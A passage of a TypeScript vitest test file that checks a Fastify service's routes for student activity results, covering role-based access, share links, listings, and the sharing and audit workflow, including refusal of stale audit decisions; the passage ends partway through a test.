/*
 * Sends requests to the feedback and media routes of a test application and compares the replies
 * with the records, the media store and the staging folder. One application serves nearly the
 * whole run: it is built once, its data are put back and four users signed in before each test, so
 * a test may change seeded results freely but cannot build on an earlier one. Requests go through
 * a helper that turns a user's role name into a token, and uploads add a multipart body on top of
 * it. After a change or a refusal, tests read the state again instead of trusting the reply alone.
 * Three blocks build services of their own: one without ffmpeg, one that redirects to a bucket,
 * and one that listens on a real port.
 */
import { randomBytes } from 'node:crypto';
import { mkdtempSync, readFileSync, rmSync, writeFileSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import type { FastifyInstance, InjectOptions } from 'fastify';
import { afterAll, beforeAll, beforeEach, describe, expect, it } from 'vitest';
import {
  LOCATION_TRACES,
  MEDIA_SAMPLES,
  TEST_CONTENT_DIR,
  buildTestApp,
  jpegWithLocation,
  multipartBody,
  signIn,
  startTestService,
  tracesIn,
  userIdOf,
  videoFixture,
} from '../../test/testing.ts';
import type { MultipartFile, TestApp, TestService } from '../../test/testing.ts';
import { ON_S3, stagedFiles, storedKeys, storedNames, storedObject } from '../../test/media.ts';
import { resultKey, resultPrefix } from '../media_paths.ts';
import { storedType } from '../uploads.ts';
import type { ResultJson } from './feedback.ts';

// Fixture activities and demo results (test/seed_fixtures/content/feedbacks.json).
const SALT = '65a0000000000000000000a1'; // 会跳舞的盐 Salt
/**
 * This activity starts with a result of the other student only. Tests that need an activity where
 * the student, the auditor or the administrator has nothing yet create their result here.
 */
const MILK = '65a0000000000000000000a2'; // 彩虹牛奶
const WATER = '65a0000000000000000000a3'; // 水的表面张力 WATER
/**
 * An id under which no result can be created: posting one for it answers 404, the same as for an
 * id that does not exist.
 */
const TOPIC = '65a0000000000000000000b1';
/**
 * Most listings are expected in the order rejected, private, pending, published. The update times
 * the tests name, 1 February 2024 for the published result and 2 February for the pending one, fit
 * an order of newest first. Changing the state, author or time of a seeded result therefore shifts
 * many expected arrays below.
 */
const E = {
  published: '65b0000000000000000000e1', // student, SALT, shared and approved, titled 跳舞的盐粒, rated 2 in the seed
  pending: '65b0000000000000000000e2', // other student, MILK, shared, not audited
  private: '65b0000000000000000000e3', // student, WATER, completed, not shared
  rejected: '65b0000000000000000000e4', // other student, SALT, shared, rejected
};

/**
 * The keys are the role names the tests pass around. The numbers are also folder names in the
 * fixture media, so a number changed here must change there and in the seed.
 */
const PHONES = { student: '13800000001', auditor: '13800000002', admin: '13800000003', other: '13800000006' } as const;
/**
 * 'anonymous' is deliberately no key of PHONES: the sign-in loop never gives it a token, and
 * requests made under it carry no authorization header.
 */
type Who = keyof typeof PHONES | 'anonymous';

let service: TestApp;
let app: FastifyInstance;
let salt: string;
/**
 * Filled anew before each test. A name that is missing here is taken as a literal token by the
 * request helper.
 */
const tokens: Partial<Record<Who, string>> = {};
/**
 * The values arrive in beforeAll, but it.each tables are evaluated earlier, when the tests are
 * collected. That is why table rows wrap their requests in functions, or hold a role name or a
 * marker that the test body resolves. An id read directly in a row would still be the empty start
 * value.
 */
const ids: Record<keyof typeof PHONES, string> = { student: '', auditor: '', admin: '', other: '' };

// User ids are looked up once although the data are reset before each test, so the tests rely on a
// reset leaving these ids unchanged. Tokens get no such reliance and are fetched again each time.
beforeAll(async () => {
  // Twenty uploads of one user at once, for the tests of the critical sections (the service's own
  // bound is two: see time_limits.test.ts).
  service = await buildTestApp({ contentDir: TEST_CONTENT_DIR, app: { uploadConcurrency: { perUser: 20, perAddress: 20 } } });
  // The parentheses are needed: a statement that starts with a brace would be parsed as a block,
  // not as a destructuring assignment.
  ({ app, salt } = service);
  for (const who of Object.keys(PHONES) as (keyof typeof PHONES)[]) ids[who] = await userIdOf(app, salt, PHONES[who]);
});

// Closing the application ends what it holds open, which could otherwise keep the test process
// from finishing.
afterAll(async () => {
  await app.close();
});

// Every test starts from the seeded results and media, each user signed in afresh.
beforeEach(async () => {
  // The reset must come before the sign-ins, so that the tokens belong to the restored state and
  // not to the one the previous test left behind.
  await service.reset();
  for (const who of Object.keys(PHONES) as (keyof typeof PHONES)[]) tokens[who] = await signIn(app, salt, PHONES[who]);
});

/**
 * Resolves who is asking in three steps: 'anonymous' sends no token, a role name sends that user's
 * current token, and another string is sent as the token itself. So as('bad-token', …) sends
 * "Bearer bad-token", which is how the wrong-token cases work. Headers given by the caller are
 * kept, but an authorization header among them is overridden when there is a token.
 */
function as(who: Who | string, options: InjectOptions) {
  const token = who === 'anonymous' ? undefined : (tokens[who as keyof typeof PHONES] ?? who);
  return app.inject({ ...options, headers: { ...options.headers, ...(token !== undefined && { authorization: `Bearer ${token}` }) } });
}
const get = (who: Who | string, url: string) => as(who, { method: 'GET', url });
/**
 * An object payload is sent by inject as JSON with the matching content type. Uploads need a
 * multipart body and therefore do not use this helper; one test posts JSON to an upload route on
 * purpose to get a 415.
 */
const post = (who: Who | string, url: string, payload: Record<string, unknown>) => as(who, { method: 'POST', url, payload });

const feedbackIds = (body: { feedbacks: { _id: string }[] }) => body.feedbacks.map((result) => result._id);
/**
 * The character must be percent-encoded to stand in a URL; it becomes %E6%98%AF. An empty
 * ifPublish means no filter, and another word is refused with 400.
 */
const IF_PUBLISH = encodeURIComponent('是');
/**
 * What a visitor without an account sees. Tests call it after each step of sharing and auditing,
 * since the public list is the effect that counts, whatever the reply to the step said.
 */
const publicIds = async () => feedbackIds((await get('anonymous', `/feedback/get_feedback_all?ifPublish=${IF_PUBLISH}`)).json());

/** How stored media are named: 32 random hexadecimal digits and the extension of the format. */
const STORED_NAME = /^[0-9a-f]{32}\.(jpg|png|gif|webp|heic|mp4|mov|webm)$/;
/**
 * Ties a name to one format, where STORED_NAME accepts several. The anchors make the whole name
 * match, so a trace of the client's file name before or after the digits would fail. The backslash
 * is doubled because the pattern is built from a string.
 */
const storedName = (extension: string) => new RegExp(`^[0-9a-f]{32}\\.${extension}$`);

/** A user's result for an activity, as an administrator reads it. */
const resultOf = async (resourceID: string, userID: string) =>
  (await get('admin', `/feedback/get_feedback/resource_user_id?resourceID=${resourceID}&userID=${userID}`)).json<{
    feedback: ResultJson;
  }>().feedback;
/**
 * Builds a new array on each call, so callers may sort it in place without disturbing the lists of
 * the record.
 */
const mediaOf = (result: ResultJson) => [...result.playImages, ...result.playVideos, ...result.thumbnail];
/**
 * The name is put into the path unencoded, which suits hexadecimal names and the plain file names
 * the tests use.
 */
const mediaUrl = (userID: string, resourceID: string, name: string) => `/user_file/activity/${userID}/${resourceID}/${name}`;
/** The names of the objects the media store holds for a user's result for an activity. */
const objectsOf = (userID: string, resourceID: string) => storedNames(service.media, userID, resourceID);
/** Puts an object into the media store, as no upload would. */
const plant = (userID: string, resourceID: string, name: string, bytes: Buffer) => service.media.put(resultKey(userID, resourceID, name), { bytes }, storedType(name));
/**
 * Files still waiting in the staging folder. Tests expect none after an upload has been answered,
 * whether it succeeded, was refused or failed half-way, so a leftover here means a clean-up was
 * skipped.
 */
const staged = () => stagedFiles(service.stagingDir);

/**
 * Picks the photo or the video route by kind. The headers built with the body have to travel with
 * it, because a multipart body can only be split by the boundary its content type names; the
 * helper below this call merges them with the token.
 */
const upload = (who: Who | string, kind: 'image' | 'video', form: [string, string][], files: MultipartFile[]) => {
  const { payload, headers } = multipartBody(form, files);
  return as(who, { method: 'POST', url: `/feedback/post_feedback_${kind}_file`, payload, headers });
};
/** The text fields of an upload in the order the client sends them. */
const uploadForm = (kind: 'image' | 'video', values: Record<string, string | undefined>): [string, string][] => {
  // The two forms differ in one place: photos send ifShare before description, videos send
  // description before ifShare. Multipart fields arrive in the order they are written, so the
  // tests keep each order.
  const order =
    kind === 'image'
      ? ['resourceID', 'userID', 'feedbackID', 'ifCompleted', 'ifShare', 'description', 'uploadID']
      : ['resourceID', 'userID', 'feedbackID', 'ifCompleted', 'description', 'ifShare', 'uploadID'];
  // A field whose value is undefined is left out of the form altogether, while an empty string
  // would still be sent. Tests use this to post a form without feedbackID or description. flatMap
  // removes one level of arrays only, so each remaining entry stays a pair of name and value.
  return order.flatMap((name) => (values[name] === undefined ? [] : [[name, values[name] as string] as [string, string]]));
};
const FIXTURE_MEDIA = join(TEST_CONTENT_DIR, '..', 'user_file');
/**
 * Serves both as upload data and as the expected content of the student's seeded photo. Tests want
 * these bytes back unchanged after storing, so a replacement picture must hold nothing that the
 * service strips from photos, such as a location.
 */
const JPEG = readFileSync(join(FIXTURE_MEDIA, PHONES.student, SALT, 'p1.jpg'));
const PNG = readFileSync(join(FIXTURE_MEDIA, PHONES.other, MILK, 'p2.png'));

describe('a result record', () => {
  it('carries every member of UserFeedbackEntity with its activity and author', async () => {
    const reply = await get('student', `/feedback/get_feedback/resource_user_id?resourceType=feedback&resourceID=${SALT}&userID=${ids.student}`);
    expect(reply.statusCode).toBe(200);
    const { feedback, count } = reply.json<{ feedback: ResultJson; count: number }>();
    expect(count).toBe(1);
    // Both lists are sorted, so the exact set of members is checked whatever order the reply has.
    // A member too many fails as well as one missing; if_favourite, for one, belongs to other
    // listings and must not appear here.
    expect(Object.keys(feedback).sort()).toEqual(
      [
        '_id', 'resourceType', 'resourceID', 'userID', 'description', 'playImages', 'playVideos', 'thumbnail',
        'ifCompleted', 'rating', 'createTime', 'updateTime', 'title', 'in_activity', 'in_user', 'ifShare', 'ifPassShare',
      ].sort(),
    );
    expect(feedback).toEqual({
      _id: E.published,
      resourceType: 'activity',
      resourceID: SALT,
      userID: ids.student,
      description: ['盐真的跳起来了！'],
      playImages: [expect.stringMatching(storedName('jpg'))],
      playVideos: [],
      thumbnail: [],
      ifCompleted: true,
      rating: 2,
      createTime: '2024-02-01T08:00:00.000Z',
      updateTime: '2024-02-01T08:00:00.000Z',
      title: '跳舞的盐粒',
      in_activity: { _id: SALT, title: '会跳舞的盐 Salt' },
      in_user: { _id: ids.student, username: '科学小明同学' },
      ifShare: true,
      ifPassShare: true,
    });
  });

  it('serves the seeded media under /user_file/activity/<userID>/<resourceID>/ by the names the record lists', async () => {
    // The name has to be read from the record, because seeded photos too are stored under random
    // names that differ from the fixture's file names.
    const [name] = (await resultOf(SALT, ids.student)).playImages;
    const reply = await get('anonymous', mediaUrl(ids.student, SALT, String(name)));
    expect(reply.statusCode).toBe(200);
    expect(reply.headers['content-type']).toBe('image/jpeg');
    expect(reply.rawPayload.equals(JPEG)).toBe(true);
    // Uploaded content is never run as a page of this site.
    expect(reply.headers['content-security-policy']).toContain('sandbox');
    // Keeps a browser from guessing another type than the declared one, so an uploaded file is not
    // treated as a page because of what its bytes look like.
    expect(reply.headers['x-content-type-options']).toBe('nosniff');
    // The seed's own file name is not served.
    expect((await get('anonymous', mediaUrl(ids.student, SALT, 'p1.jpg'))).statusCode).toBe(404);
  });

  it('answers null and count 0 for an activity without a result, then creates an empty one once', async () => {
    // Reading names the resourceType "feedback", while creating below must say "activity", which
    // is also what the record carries. Another type in the creating call, such as "topic", is
    // refused with 400.
    const url = `/feedback/get_feedback/resource_user_id?resourceType=feedback&resourceID=${MILK}&userID=${ids.student}`;
    expect((await get('student', url)).json()).toEqual({ feedback: null, count: 0 });

    const body = { resourceType: 'activity', resourceID: MILK, userID: ids.student };
    const created = await post('student', '/feedback/post_feedback/resource_user_id', body);
    expect(created.statusCode).toBe(200);
    const first = created.json<{ message: string; id: string; feedback: ResultJson }>();
    expect(first.message).toBe('作品记录已创建');
    expect(first.id).toMatch(/^[0-9a-f]{24}$/);
    // A new result starts unfinished and unshared. ifPassShare is null, not false: null means no
    // auditor has decided yet, false means the result was refused.
    expect(first.feedback).toMatchObject({
      _id: first.id,
      resourceID: MILK,
      userID: ids.student,
      description: [],
      playImages: [],
      playVideos: [],
      thumbnail: [],
      ifCompleted: false,
      rating: 0,
      ifShare: false,
      ifPassShare: null,
    });

    // Creating is repeatable: a second call with the same body answers 200 with the id of the
    // existing result and a different message. The count of 1 read afterwards shows that no second
    // record was made for this user and activity.
    const again = (await post('student', '/feedback/post_feedback/resource_user_id', body)).json<{ message: string; id: string }>();
    expect(again).toMatchObject({ message: '作品记录已存在', id: first.id });
    expect((await get('student', url)).json()).toMatchObject({ count: 1, feedback: { _id: first.id } });
  });

  // Each row holds a function that sends the request, because the user ids are not known when the
  // table is built. The statuses separate the reasons: 401 for no valid token, 403 for a known
  // user without the right, 404 for an activity that cannot take a result, 400 for a malformed
  // request.
  it.each([
    ['reading without a token', () => get('anonymous', `/feedback/get_feedback/resource_user_id?resourceID=${SALT}&userID=${ids.student}`), 401],
    ['reading with a wrong token', () => get('bad-token', `/feedback/get_feedback/resource_user_id?resourceID=${SALT}&userID=${ids.student}`), 401],
    ['reading another user’s result', () => get('other', `/feedback/get_feedback/resource_user_id?resourceID=${WATER}&userID=${ids.student}`), 403],
    ['creating without a token', () => post('anonymous', '/feedback/post_feedback/resource_user_id', { resourceType: 'activity', resourceID: MILK, userID: ids.student }), 401],
    ['creating for another user', () => post('other', '/feedback/post_feedback/resource_user_id', { resourceType: 'activity', resourceID: MILK, userID: ids.student }), 403],
    ['creating for an unknown activity', () => post('student', '/feedback/post_feedback/resource_user_id', { resourceType: 'activity', resourceID: 'ffffffffffffffffffffffff', userID: ids.student }), 404],
    ['creating for a topic', () => post('student', '/feedback/post_feedback/resource_user_id', { resourceType: 'activity', resourceID: TOPIC, userID: ids.student }), 404],
    ['creating another kind of result', () => post('student', '/feedback/post_feedback/resource_user_id', { resourceType: 'topic', resourceID: MILK, userID: ids.student }), 400],
  ])('refuses %s', async (_case, send, status) => {
    const reply = await send();
    expect(reply.statusCode).toBe(status);
    expect(reply.json()).toHaveProperty('message');
  });

  // The water result is neither shared nor the auditor's own, so the role alone must open it.
  // Another student asking for the same result gets 403.
  it('lets an auditor read anyone’s result', async () => {
    const reply = await get('auditor', `/feedback/get_feedback/resource_user_id?resourceID=${WATER}&userID=${ids.student}`);
    expect(reply.json()).toMatchObject({ count: 1, feedback: { _id: E.private } });
  });
});

describe('a result by its share link', () => {
  it.each([
    ['anyone', 'anonymous'],
    ['a signed-in reader', 'other'],
  ] as const)('finds a published result for %s', async (_name, who) => {
    const reply = await get(who, `/feedback/shared/${E.published}`);
    expect(reply.statusCode).toBe(200);
    expect(reply.json()).toMatchObject({ feedback: { _id: E.published, in_activity: { title: '会跳舞的盐 Salt' }, description: ['盐真的跳起来了！'] } });
  });

  // Unpublished and unknown results give the same status and the same message, so a link does not
  // tell whether a result exists. The rows pair the pending result with an auditor and the private
  // one with its author, both of whom can read it elsewhere: the share link makes no exception for
  // them.
  it.each([
    ['awaiting its audit', E.pending, 'auditor'],
    ['not shared, even for its author', E.private, 'student'],
    ['refused', E.rejected, 'anonymous'],
    ['unknown', 'ffffffffffffffffffffffff', 'anonymous'],
  ] as const)('answers a result %s with 404 "内容不存在"', async (_name, id, who) => {
    const reply = await get(who, `/feedback/shared/${id}`);
    expect([reply.statusCode, reply.json()]).toEqual([404, { message: '内容不存在' }]);
  });
});

describe('result listings', () => {
  // A limit of 10 is more than the four seeded results, so these cases test who sees what and in
  // which order, without paging coming into it.
  const all = (ifPublish: string) => `/feedback/get_feedback_all?ifPublish=${ifPublish}&limit=10&currentPage=1`;

  // The same query means different things by role. With the filter, an auditor gets the shared
  // results, undecided ones first, and not the private one. Without it, an author gets published
  // results plus their own, and an administrator also gets the private result, as it is completed.
  // Expected ids are compared in order.
  it.each([
    ['anyone, published only', 'anonymous', all(IF_PUBLISH), [E.published]],
    ['anyone, no filter: still published only', 'anonymous', all(''), [E.published]],
    ['an author, published only', 'other', all(IF_PUBLISH), [E.published]],
    ['an author, no filter: published and their own', 'other', all(''), [E.rejected, E.pending, E.published]],
    ['an auditor: the audit queue, awaiting decision first', 'auditor', all(IF_PUBLISH), [E.pending, E.rejected, E.published]],
    ['an administrator, no filter: every completed result', 'admin', all(''), [E.rejected, E.private, E.pending, E.published]],
  ] as const)('get_feedback_all for %s', async (_case, who, url, expected) => {
    const reply = await get(who, url);
    expect(reply.statusCode).toBe(200);
    const body = reply.json<{ feedbacks: ResultJson[] }>();
    expect(feedbackIds(body)).toEqual(expected);
    // Only the listings that are asked on behalf of a given user carry the like flag; this one can
    // be read without an account.
    for (const result of body.feedbacks) expect(result).not.toHaveProperty('if_favourite');
  });

  // Four results at three a page: page 1 holds the first three and page 2 the remaining one. Pages
  // count from 1, and page 0 is refused with 400. The order must be the same on each request, or a
  // result could show up twice or not at all.
  it('pages get_feedback_all', async () => {
    const page = (n: number) => get('admin', `/feedback/get_feedback_all?ifPublish=&limit=3&currentPage=${n}`);
    expect(feedbackIds((await page(1)).json())).toEqual([E.rejected, E.private, E.pending]);
    expect(feedbackIds((await page(2)).json())).toEqual([E.published]);
  });

  it('get_feedback_all_if_favourite tells each user whether they like each result', async () => {
    // This like raises the seeded rating from 2 to 3. Both readers below then see the rating 3,
    // but only the auditor, who gave the like, sees if_favourite true.
    await post('auditor', '/feedback/saveMyFavourite', { feedback_ID: E.published, user_ID: ids.auditor });
    for (const [who, liked] of [['other', false], ['auditor', true]] as const) {
      const reply = await get(
        who,
        `/feedback/get_feedback_all_if_favourite?ifPublish=${IF_PUBLISH}&resourceType=feedback&limit=10&currentPage=1&user_id=${ids[who]}`,
      );
      const body = reply.json<{ feedbacks: ResultJson[] }>();
      expect(feedbackIds(body)).toEqual([E.published]);
      expect(body.feedbacks[0]).toMatchObject({ if_favourite: liked, rating: 3 });
    }
  });

  it('lists a user’s own results, shared or not, however ifPublish is set', async () => {
    // The encoded brackets spell user[username], user[id], user[_id] and user[role], a profile
    // flattened into the query. The username sent is just "x", yet the results come back with the
    // author's stored name. The owner's default is evaluated at each call, after the ids have been
    // filled.
    const mine = (ifPublish: string, who: Who = 'student', owner = ids.student) =>
      get(
        who,
        `/feedback/get_my_feedback_all?ifPublish=${ifPublish}&user%5Busername%5D=x&user%5Bid%5D=${owner}&user%5B_id%5D=${owner}&user%5Brole%5D=&resourceType`,
      );
    // For authors themselves the filter makes no difference: the private result is listed both
    // with "是" and without it. The administrator's calls further down show the filter taking
    // effect on the same list.
    expect(feedbackIds((await mine(IF_PUBLISH)).json())).toEqual([E.private, E.published]);
    expect(feedbackIds((await mine('')).json())).toEqual([E.private, E.published]);
    const own = (await mine(IF_PUBLISH)).json<{ feedbacks: ResultJson[] }>().feedbacks;
    expect(own[1]).toMatchObject({ if_favourite: false, in_user: { username: '科学小明同学' } });
    // An administrator may look at anyone's list; "是" then shows what the public sees.
    expect(feedbackIds((await mine(IF_PUBLISH, 'admin')).json())).toEqual([E.published]);
    expect(feedbackIds((await mine('', 'admin')).json())).toEqual([E.private, E.published]);
    expect((await mine(IF_PUBLISH, 'other')).statusCode).toBe(403);
    expect((await mine(IF_PUBLISH, 'anonymous')).statusCode).toBe(401);
  });

  it('refuses a profile whose id and _id differ, and listings naming another user', async () => {
    // The profile holds the user's id twice. When the two disagree the request is malformed and
    // gets 400, before it matters whose list was meant; a consistent profile of somebody else gets
    // 403.
    const reply = await get('student', `/feedback/get_my_feedback_all?ifPublish=&user%5Bid%5D=${ids.student}&user%5B_id%5D=${ids.other}`);
    expect(reply.statusCode).toBe(400);
    const fav = await get('student', `/feedback/get_feedback_all_if_favourite?ifPublish=${IF_PUBLISH}&user_id=${ids.other}`);
    expect(fav.statusCode).toBe(403);
    expect(fav.json()).toEqual({ message: '没有权限执行此操作' });
  });

  // This lookup never refuses these readers. A result the reader may not see gives 200 with an
  // empty list, exactly as when there is no result at all, whereas get_feedback/resource_user_id
  // answers 403 for another user's result. The owner is given as a role name, since the ids are
  // not known when the table is built.
  it.each([
    ['a published result, to anyone', 'anonymous', SALT, 'student', [E.published]],
    ['a private result, to anyone', 'anonymous', WATER, 'student', []],
    ['a private result, to another user', 'other', WATER, 'student', []],
    ['a private result, to its author', 'student', WATER, 'student', [E.private]],
    ['a private result, to an auditor', 'auditor', WATER, 'student', [E.private]],
    ['no result', 'student', MILK, 'student', []],
  ] as const)('get_feedback_lookup shows %s', async (_case, who, activity, owner, expected) => {
    const reply = await get(who, `/feedback/get_feedback_lookup/resource_user_id?resourceType&resourceID=${activity}&userID=${ids[owner]}`);
    expect(reply.statusCode).toBe(200);
    expect(feedbackIds(reply.json())).toEqual(expected);
  });

  // The title is matched as a part of the activity's title and regardless of case. An empty title
  // matches each activity, yet only one group comes back for an anonymous reader: activities whose
  // results are all hidden from the reader are left out instead of appearing as empty groups. The
  // rejected result shows up for its own author only.
  it.each([
    ['anyone, by part of a title', 'anonymous', '盐', [['会跳舞的盐 Salt', [E.published]]]],
    ['anyone, in another case', 'anonymous', 'salt', [['会跳舞的盐 Salt', [E.published]]]],
    ['an author, who also sees their own', 'other', 'SALT', [['会跳舞的盐 Salt', [E.rejected, E.published]]]],
    ['anyone, an empty title', 'anonymous', '', [['会跳舞的盐 Salt', [E.published]]]],
    ['anyone, nothing matching', 'anonymous', '火山', []],
  ] as const)('/null/search groups results by activity for %s', async (_case, who, title, expected) => {
    const reply = await get(who, `/null/search?title=${encodeURIComponent(title)}`);
    expect(reply.statusCode).toBe(200);
    const groups = reply.json<{ feedbacks: { title: string; feedback: ResultJson[] }[] }>().feedbacks;
    expect(groups.map((group) => [group.title, group.feedback.map((result) => result._id)])).toEqual(expected);
  });

  // The last query carries the encoded word "否". The filter knows "是" and the empty value, and a
  // different word is an error instead of being read as no filter.
  it.each(['limit=0', 'limit=abc', 'currentPage=0', 'ifPublish=%E5%90%A6'])('refuses %s', async (query) => {
    expect((await get('anonymous', `/feedback/get_feedback_all?${query}`)).statusCode).toBe(400);
  });
});

describe('sharing and audit', () => {
  // Sharing addresses a result by its own id, while an audit addresses it by activity and user. A
  // test that switches between the two has to keep both pointing at the same result.
  const share = (who: Who, feedbackID: string, ifShare: boolean) =>
    post(who, '/feedback/update_feedback', { resourceType: 'feedback', feedbackID, ifShare });
  // By default the audit targets the student's water result, the one stored under E.private. No
  // updateTime is sent, so the decision applies to the result as it stands at that moment.
  const audit = (who: Who | string, ifPassShare: boolean, resourceID = WATER, userID = ids.student) =>
    post(who, '/feedback/update_feedback_completed', { resourceType: 'feedback', resourceID, userID, ifPassShare });

  it('publishes a result only after its author shares it and an auditor approves it', async () => {
    const shared = await share('student', E.private, true);
    expect(shared.json()).toMatchObject({ message: '已开启分享,待审核', doc: { _id: E.private, ifShare: true, ifPassShare: null } });
    // Sharing alone does not publish: the result now waits with ifPassShare null, and the public
    // list is unchanged.
    expect(await publicIds()).toEqual([E.published]);
    // The newly shared result comes ahead of the seeded pending one in the auditor's queue, since
    // its change is the more recent.
    expect(feedbackIds((await get('auditor', `/feedback/get_feedback_all?ifPublish=${IF_PUBLISH}`)).json())[0]).toBe(E.private);

    const passed = await audit('auditor', true);
    expect(passed.json()).toMatchObject({ message: '审核通过', doc: { ifPassShare: true } });
    expect(await publicIds()).toEqual([E.private, E.published]);

    // An approval is not final. A later refusal, here by an administrator, takes the result out of
    // the public list again.
    expect((await audit('admin', false)).json()).toMatchObject({ message: '审核未通过', doc: { ifPassShare: false } });
    expect(await publicIds()).toEqual([E.published]);

    // Approved once more so that the next step shows something: when the author stops sharing, the
    // result must leave the public list although its last decision was an approval.
    await audit('auditor', true);
    expect((await share('student', E.private, false)).json()).toMatchObject({ message: '已关闭分享', doc: { ifShare: false } });
    expect(await publicIds()).toEqual([E.published]);
  });

  // Besides rights and unknown targets, the rows pin strict types. The text 'true' is not
  // converted to a boolean, and a time must be a date-time string, so the millisecond number
  // 1706774400000 is refused as well as a word.
  it.each([
    ['sharing another user’s result', () => share('other', E.private, true), 403],
    ['sharing without a token', () => share('anonymous', E.private, true), 401],
    ['sharing an unknown result', () => share('student', 'ffffffffffffffffffffffff', true), 404],
    ['sharing with a text for a boolean', () => post('student', '/feedback/update_feedback', { feedbackID: E.private, ifShare: 'true' }), 400],
    ['an audit by an ordinary user', () => audit('student', true), 403],
    ['an audit by the author of another result', () => audit('other', true), 403],
    ['an audit without a token', () => audit('anonymous', true), 401],
    ['an audit with a wrong token', () => audit('wrong-token', true), 401],
    ['an audit of an unknown result', () => audit('auditor', true, MILK), 404],
    ['an audit naming a time that is no date-time', () => post('auditor', '/feedback/update_feedback_completed', { resourceID: WATER, userID: ids.student, ifPassShare: true, updateTime: '昨天' }), 400],
    ['an audit naming the time as a number', () => post('auditor', '/feedback/update_feedback_completed', { resourceID: WATER, userID: ids.student, ifPassShare: true, updateTime: 1706774400000 }), 400],
  ])('refuses %s', async (_case, send, status) => {
    const reply = await send();
    expect(reply.statusCode).toBe(status);
    expect(reply.json()).toHaveProperty('message');
    expect(await publicIds()).toEqual([E.published]);
  });

  // An auditor or administrator with a shared result of their own for the milk activity.
  const ownSharedResult = async (who: 'auditor' | 'admin') => {
    // Two calls are needed: the first creates an empty, unshared result, and the upload then
    // completes and shares it through its own form fields, without a call to update_feedback.
    const created = await post(who, '/feedback/post_feedback/resource_user_id', { resourceType: 'activity', resourceID: MILK, userID: ids[who] });
    const feedbackID = created.json<{ id: string }>().id;
    const form = uploadForm('image', { resourceID: MILK, userID: ids[who], feedbackID, ifCompleted: 'true', ifShare: 'true', description: '我的' });
    expect((await upload(who, 'image', form, [{ filename: 'mine.jpg', data: JPEG }])).statusCode).toBe(200);
    return feedbackID;
  };

  // The colleague's role also may audit, and their approval at the end succeeds. That shows the
  // refusals before it came from the result being the auditor's own and not from its state.
  it.each([
    ['an auditor', 'auditor', 'admin'],
    ['an administrator', 'admin', 'auditor'],
  ] as const)('does not let %s approve or refuse their own result, only someone else', async (_case, who, colleague) => {
    const id = await ownSharedResult(who);
    // Both decisions are tried, as refusing one's own result is no more allowed than approving it.
    // Afterwards ifPassShare must still be null, so neither attempt left a trace.
    for (const decision of [true, false]) {
      const reply = await audit(who, decision, MILK, ids[who]);
      expect(reply.statusCode).toBe(403);
      expect(reply.json()).toEqual({ message: '不能审核自己的作品' });
    }
    expect(await resultOf(MILK, ids[who])).toMatchObject({ _id: id, ifPassShare: null });
    expect(await publicIds()).toEqual([E.published]);
    expect((await audit(colleague, true, MILK, ids[who])).json()).toMatchObject({ message: '审核通过', doc: { _id: id, ifPassShare: true } });
    expect(await publicIds()).toEqual([id, E.published]);
  });
});

describe('what an audit decides on', () => {
  // When updateTime is given, the service compares it with the record and answers 409 if the
  // result has changed since. When it is undefined the member is left out of the body entirely:
  // spreading false into an object adds nothing.
  const audit = (who: Who, ifPassShare: boolean, updateTime?: string) =>
    post(who, '/feedback/update_feedback_completed', {
      resourceType: 'feedback',
      resourceID: MILK,
      userID: ids.other,
      ifPassShare,
      ...(updateTime !== undefined && { updateTime }),
    });
  /** The pending result as the audit page shows it: first in the auditor's queue. */
  const auditorsLook = async () => {
    // Goes through the same listing an auditor works from, so updateTime and the photo names are
    // those an auditor would really have seen. The check of the id makes the cast below sound: an
    // empty queue fails here and not later with a confusing error.
    const [first] = (await get('auditor', `/feedback/get_feedback_all?ifPublish=${IF_PUBLISH}`)).json<{ feedbacks: ResultJson[] }>().feedbacks;
    expect(first?._id).toBe(E.pending);
    return first as ResultJson;
  };
  /** The other student replaces the photo of the pending result. */
  const swap = async (ifShare = 'true') => {
    // Sends the whole form again, since an upload sets the description and the sharing along with
    // the photos. Leaving ifShare at 'true' keeps the result shared while its audit starts over.
    const form = uploadForm('image', { resourceID: MILK, userID: ids.other, feedbackID: E.pending, ifCompleted: 'true', ifShare, description: '换了一张' });
    const reply = await upload('other', 'image', form, [{ filename: 'swapped.jpg', data: JPEG }]);
    expect(reply.statusCode).toBe(200);
    return reply.json<{ doc: ResultJson }>().doc;
  };

  it('is the state named by updateTime, which changes with the media, the description and sharing, not with an audit', async () => {
    const seen = await auditorsLook();
    expect(seen.updateTime).toBe('2024-02-02T08:00:00.000Z');
    // Collects four times: the seeded one, then those after the new photo, after sharing is turned
    // off and after it is turned on again. Each must be strictly later than the one before,
    // because an audit tells states apart by this value alone; two changes sharing a time could
    // not be distinguished.
    const times = [seen.updateTime];
    times.push((await swap()).updateTime);
    times.push((await post('other', '/feedback/update_feedback', { feedbackID: E.pending, ifShare: false })).json<{ doc: ResultJson }>().doc.updateTime);
    times.push((await post('other', '/feedback/update_feedback', { feedbackID: E.pending, ifShare: true })).json<{ doc: ResultJson }>().doc.updateTime);
    // Each change gives a later time, even within one millisecond.
    expect(times.map((time) => Date.parse(time)).every((time, i, all) => i === 0 || time > (all[i - 1] as number))).toBe(true);
    // The approval returns the same updateTime it was given. For that reason the refusal on the
    // next step may name the same time and still be accepted: a decision does not count as a
    // change of what was decided on.
    const approved = await audit('auditor', true, times.at(-1));
    expect(approved.json()).toMatchObject({ message: '审核通过', doc: { ifPassShare: true, updateTime: times.at(-1) } });
    expect((await audit('auditor', false, times.at(-1))).json()).toMatchObject({ message: '审核未通过', doc: { updateTime: times.at(-1) } });
  });

  it.each([
    ['an approval', true],
    ['a refusal', false],
  ])('refuses %s of a state the auditor did not see', async (_case, decision) => {
    const seen = await auditorsLook();
    const swapped = await swap();
    // The auditor's look is older than the swap, so the decision is rejected with 409 and must
    // leave ifPassShare at null and the swapped photo in place. A refusal is tested like an
    // approval, as it too would judge something the auditor has not seen.
    const stale = await audit('auditor', decision, seen.updateTime);
    expect(stale.statusCode).toBe(409);
    expect(stale.json()).toEqual({ message: '作品已更新，请重新审核' });
    expect(await resultOf(MILK, ids.other)).toMatchObject({ ifPassShare: null, playImages: swapped.playImages });
    expect(await publicIds()).toEqual([E.published]);
    // Seen afresh, the same decision goes through.
    const fresh = await auditorsLook();
    expect(fresh.updateTime).toBe(swapped.updateTime);
    expect((await audit('auditor', decision, fresh.updateTime)).json()).toMatchObject({ doc: { ifPassShare: decision } });
  });

  // Plays the order that matters most: look, approve, then swap. The new photo must not inherit
  // the approval given to the old one, and repeating the old approval must not bring it back.
  it('does not publish a swapped upload after the auditor’s look', async () => {
    const seen = await auditorsLook();
